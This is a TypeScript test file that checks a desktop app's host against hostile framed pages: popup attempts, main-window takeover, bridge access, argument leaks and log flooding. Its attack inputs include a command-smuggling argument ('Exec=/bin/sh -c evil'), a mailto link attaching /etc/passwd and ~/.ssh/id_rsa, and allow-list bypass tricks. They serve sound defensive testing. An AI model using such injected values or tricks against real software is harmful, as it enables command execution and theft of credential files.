import { chmodSync, existsSync, mkdtempSync, readFileSync, statSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { delimiter, dirname, join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame, Page, Route } from 'playwright-core';
import {
  askHost,
  recordMessages,
  sendFromPage,
  startDesktopHost,
  withClipboardRead,
  type DesktopHost,
} from '../support/desktop';
import { serveFolder, type StaticServer } from '../support/static_server';
import { frameSources } from '../../../page/base_host/framePolicy';
import { expectInLogs, REQUESTS_TO_THE_REAL_SITES } from '../support/log_check';

// A site the page's policy lets it frame, standing in for a hostile page there (an app, a sign-in page).
const FRAMED_ORIGIN = frameSources().find((source) => source.startsWith('https://')) ?? '';
const HOSTILE_FRAME = `${FRAMED_ORIGIN}/hostile.html`;
const SIGN_IN_ARG = 'vantrel://auth?j=e30%3D\nExec=/bin/sh -c evil';

/** The framed page: popups to a server of the test, at load (no gesture) and on a click. */
const hostileFrame = (popups: string) => `<!doctype html><title>hostile</title>
<button id="go" style="position:fixed;inset:0;width:100%;height:100%">go</button>
<form id="post" method="post" action="${popups}/popup-form" target="_blank"><input name="a" value="1"></form>
<script>
  window.open('${popups}/popup-load');
  document.getElementById('post').submit();
  document.getElementById('go').onclick = () => {
    document.getElementById('post').submit();
    window.open('${popups}/popup-click');
  };
</script>`;

/** A script the takeover document runs: it reports what it finds there, to the framed site. */
const takeoverReport = `fetch('${FRAMED_ORIGIN}/report?bridge=' + typeof window.hostBridge + '&process=' + typeof window.hostProcess)`;

describe('a hostile page against the desktop host', () => {
  let desktop: DesktopHost;
  let callPages: StaticServer;
  let popupServer: Server;
  let popups = '';
  const popupRequests: string[] = [];
  const bin = mkdtempSync(join(tmpdir(), 'vantrel-xdg-'));
  const opened = join(bin, 'opened.txt');
  const openedUrls = () => (existsSync(opened) ? readFileSync(opened, 'utf8').trim().split('\n') : []);
  const requests: string[] = [];
  const logText = () => readFileSync(join(desktop.userDataDir, 'logs', 'log.txt'), 'utf8');

  const serveFramedSite = async (page: Page) => {
    await page.context().route(`${FRAMED_ORIGIN}/**`, (route: Route) => {
      const url = route.request().url();
      requests.push(`${route.request().method()} ${url}`);
      const body = url === HOSTILE_FRAME ? hostileFrame(popups) : '<!doctype html><title>framed</title>';
      return route.fulfill({ status: 200, contentType: 'text/html', body });
    });
  };

  const frameHostile = async (page: Page): Promise<Frame> => {
    await page.evaluate(`new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.id = 'hostile';
      frame.style.cssText = 'position:fixed;z-index:2147483647;left:0;top:0;width:200px;height:120px';
      frame.src = ${JSON.stringify(HOSTILE_FRAME)};
      frame.onload = resolve;
      document.body.append(frame);
    })`);
    const frame = page.frames().find((candidate) => candidate.url() === HOSTILE_FRAME);
    if (!frame) throw new Error('the hostile frame did not load');
    return frame;
  };

  beforeAll(async () => {
    writeFileSync(join(bin, 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${opened}'\n`);
    chmodSync(join(bin, 'xdg-open'), 0o755);
    process.env.PATH = `${bin}${delimiter}${process.env.PATH ?? ''}`;
    const folder = mkdtempSync(join(tmpdir(), 'vantrel-call-'));
    writeFileSync(join(folder, 'index.html'), '<!doctype html><title>call</title>');
    callPages = await serveFolder(folder);
    popupServer = createServer((request, response) => {
      popupRequests.push(`${request.method} ${request.url}`);
      response.writeHead(200, { 'content-type': 'text/html' }).end('<!doctype html><title>popup</title>');
    });
    await new Promise<void>((resolve) => popupServer.listen(0, '127.0.0.1', resolve));
    popups = `http://127.0.0.1:${(popupServer.address() as AddressInfo).port}`;
    expectInLogs(REQUESTS_TO_THE_REAL_SITES, 'the host has no service of its own');
    desktop = await startDesktopHost({ args: [SIGN_IN_ARG] });
    await serveFramedSite(desktop.page);
  });
  afterAll(async () => {
    await desktop?.stop();
    await callPages?.close();
    popupServer?.close();
  });

  it('cannot frame a site the option sets do not name', async () => {
    const { page } = desktop;
    const blocked = 'https://evil.test/frame.html';
    await page.context().route(blocked, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: 'x' }));
    await page.evaluate(`new Promise((resolve) => {
      const frame = document.createElement('iframe');
      frame.src = ${JSON.stringify(blocked)};
      // A refused frame loads an error document in its place: its load ends the frame's history steps too.
      frame.onload = resolve;
      frame.onerror = resolve;
      document.body.append(frame);
    })`);
    expect(page.frames().map((frame) => frame.url())).not.toContain(blocked);
    await page.context().unroute(blocked);
  });

  it('opens nothing from a framed page, with or without a click, and loads none of its popups', async () => {
    const { page } = desktop;
    const frame = await frameHostile(page);
    await page.mouse.click(100, 60);
    // The frame's click handler has run once the frame answers, and Chromium asks the host about a window while the
    // page that opens it waits; a message of the page answered after that proves the host had decided on each popup.
    await frame.evaluate('1');
    await askHost(page, 'platform:details-request', 'platform:details');
    expect(openedUrls()).toEqual([]);
    expect(popupRequests).toEqual([]);
    expect(desktop.pages().map((candidate) => candidate.url())).toEqual([
      expect.stringMatching(/^https:\/\/corvane\//),
    ]);
    await page.evaluate(`document.getElementById('hostile').remove()`);
  });

  it('still opens a link the user clicks in the app page itself in the system browser', async () => {
    const { page } = desktop;
    await page.evaluate(`(() => {
      const link = document.createElement('a');
      link.id = 'own-link';
      link.href = 'https://example.com/own';
      link.target = '_blank';
      link.textContent = 'own';
      link.style.cssText = 'position:fixed;z-index:2147483647;left:300px;top:10px;background:#fff';
      document.body.append(link);
    })()`);
    await page.click('#own-link');
    await expect.poll(openedUrls).toEqual(['https://example.com/own']);
  });

  it.each([
    [
      'a framed page after one click sets the top to a blob of its own',
      async (page: Page) => {
        const frame = await frameHostile(page);
        await page.mouse.click(100, 60);
        await frame.evaluate(`(() => {
          const html = '<!doctype html><title>taken</title><script>' + ${JSON.stringify(takeoverReport)} + '</scr' + 'ipt>';
          top.location = URL.createObjectURL(new Blob([html], { type: 'text/html' }));
        })()`);
      },
    ],
    ['the page goes to about:blank', (page: Page) => page.evaluate(`location.href = 'about:blank'`)],
    ['the history goes back to that document', (page: Page) => page.evaluate('history.back()')],
  ])('turns the main window back to the app when %s', async (how, navigate) => {
    const { page } = desktop;
    const shown: string[] = [];
    const onNavigated = (frame: Frame) => void (frame === page.mainFrame() && shown.push(frame.url()));
    page.on('framenavigated', onNavigated);
    await navigate(page).catch(() => undefined);
    const left = () => shown.some((url) => !url.startsWith('https://corvane/'));
    // A step back in an app window's history sometimes lands on no document at all (the browser skips the entry or
    // refuses the way back to the launch page): the window then never leaves the app, which is as safe.
    const mayStay = how === 'the history goes back to that document';
    if (mayStay)
      await expect
        .poll(left)
        .toBe(true)
        .catch(() => undefined);
    else await expect.poll(left).toBe(true);
    if (left()) await expect.poll(() => shown.at(-1), { timeout: 10_000 }).toMatch(/^https:\/\/corvane\/index\.html/);
    expect(page.url()).toMatch(/^https:\/\/corvane\/index\.html/);
    page.off('framenavigated', onNavigated);
    expect(logText()).toMatch(/Blocked main window navigation to: (blob|about)/);
    await page.waitForFunction('window.hostBridge !== undefined');
    expect(requests.filter((line) => line.includes('/report') && !line.includes('bridge=undefined'))).toEqual([]);
    expect(await askHost(page, 'platform:details-request', 'platform:details')).toEqual(['LINUX', false]);
  });

  it('keeps the bridge out of reach of the page and of its globals', async () => {
    const { page } = desktop;
    const ringer = await recordMessages(page, 'ringer');
    const names = await page.evaluate(
      `Object.getOwnPropertyNames(window).filter((name) => /^__(vantrel|playwright|pw)/i.test(name))`,
    );
    expect(names).toEqual([]);
    // With the page's own allow-list checks made to pass everything, a call-window channel still goes nowhere. The
    // checks run while the send is made, so the built-ins are broken for that call alone: the app's own code (a list
    // that picks a free key with `Set.prototype.has`) would never finish with them broken, and the app may still be
    // starting after the history step of the test before.
    await page.evaluate(`(() => {
      const { has } = Set.prototype;
      const { includes } = Array.prototype;
      Set.prototype.has = () => true;
      Array.prototype.includes = () => true;
      try {
        window.hostBridge.channels.send('call:ringer', 'ring', 5);
      } finally {
        Set.prototype.has = has;
        Array.prototype.includes = includes;
      }
    })()`);
    // The host handles the page's messages in order: once a later one is answered, the refused one was dropped.
    expect(await askHost(page, 'platform:details-request', 'platform:details')).toEqual(['LINUX', false]);
    expect(await ringer.received()).toEqual([]);
    expect(logText()).not.toContain('call:ringer');
  });

  it('shows a window only its own arguments, never the command line', async () => {
    const { page } = desktop;
    expect(await page.evaluate('window.hostProcess.argv')).toEqual([]);
    const callUrl = `${callPages.url}/index.html`;
    await sendFromPage(page, 'call:open-window', callUrl);
    const call = await desktop.waitForPage((url) => url.startsWith(callUrl));
    await call.waitForFunction('window.hostProcess !== undefined');
    const argv = (await call.evaluate('window.hostProcess.argv')) as string[];
    expect(argv).toEqual([`--callURL=${callUrl}`, '--hostActions=restart']);
    expect(JSON.stringify(argv)).not.toContain(desktop.userDataDir);
    expect(JSON.stringify(argv)).not.toContain('vantrel://');
  });

  it('takes the camera and microphone back when the call window closes', async () => {
    const { page } = desktop;
    const first = `${callPages.url}/index.html`;
    const second = `${callPages.url.replace('127.0.0.1', 'localhost')}/index.html`;
    const camera = `navigator.permissions.query({ name: 'camera' }).then((status) => status.state)`;
    const firstCall = await desktop.waitForPage((url) => url.startsWith(first));
    expect(await firstCall.evaluate(camera)).toBe('granted');
    await sendFromPage(page, 'call:open-window', second);
    const secondCall = await desktop.waitForPage((url) => url.startsWith(second));
    await firstCall.close();
    // The second call window, sent to the first one's origin, finds the grant gone there.
    await expect
      .poll(
        async () => {
          await secondCall.goto(first);
          return secondCall.evaluate(camera);
        },
        { timeout: 10_000 },
      )
      .toBe('denied');
  });

  it('copies in the main window even when the call window is the oldest page', async () => {
    await desktop.page.close();
    await expect.poll(async () => (await desktop.control({ command: 'main-window' })).exists).toBe(false);
    await desktop.control({ command: 'open-main-window' });
    const main = await desktop.waitForPage((url) => url.startsWith('https://corvane/'));
    await main.waitForFunction('window.hostBridge !== undefined');
    await sendFromPage(main, 'clipboard:write-text', 'text of the main window');
    await withClipboardRead(desktop.browser, async () => {
      await expect.poll(() => main.evaluate('navigator.clipboard.readText()')).toBe('text of the main window');
    });
    expect(logText()).not.toMatch(/Channel handler failed: clipboard/);
  });

  it('hands the mail client a mailto link without its attachments', async () => {
    const main = await desktop.waitForPage((url) => url.startsWith('https://corvane/'));
    await main.evaluate(
      `window.hostBridge.links.openExternal('mailto:help@example.com?subject=Hi&attach=/etc/passwd&Attachment=~/.ssh/id_rsa')`,
    );
    await expect.poll(openedUrls).toContain('mailto:help@example.com?subject=Hi');
    expect(openedUrls().join('\n')).not.toMatch(/attach/i);
  });

  it('keeps the log small under a flood of refused and malformed messages', async () => {
    const main = await desktop.waitForPage((url) => url.startsWith('https://corvane/'));
    const logFile = join(desktop.userDataDir, 'logs', 'log.txt');
    const before = statSync(logFile).size;
    await main.evaluate(`(() => {
      for (let i = 0; i < 20000; i += 1) {
        window.hostBridge.channels.send('preferences:set', { not: 'a key' });
        window.hostBridge.channels.send('unread:list', 'not a list');
      }
    })()`);
    await expect.poll(() => logText()).toContain('Dropped channel message with a malformed payload');
    // The host handles the page's messages in order and writes its log in order: once the line of a later refused
    // message is in the file, the whole flood has been handled and written.
    await sendFromPage(main, 'preferences:set', 'after-the-flood', 1);
    await expect.poll(() => logText()).toMatch(/"key":"after-the-flood"\},"msg":"Refused preference/);
    expect(statSync(logFile).size - before).toBeLessThan(20_000);
    expect(logText()).not.toContain('Unhandled rejection');
    expect(desktop.host.child.exitCode).toBeNull();
  });

  it('writes a start-with-the-session entry without the launch sign-in URL', () => {
    const entry = readFileSync(join(dirname(desktop.userDataDir), 'config', 'autostart', 'vantrel.desktop'), 'utf8');
    const execLines = entry.split('\n').filter((line) => line.startsWith('Exec='));
    expect(execLines).toHaveLength(1);
    expect(entry).not.toContain('vantrel://');
    expect(entry).not.toContain('evil');
    expect(execLines[0]).toMatch(/ --hidden$/);
  });
});
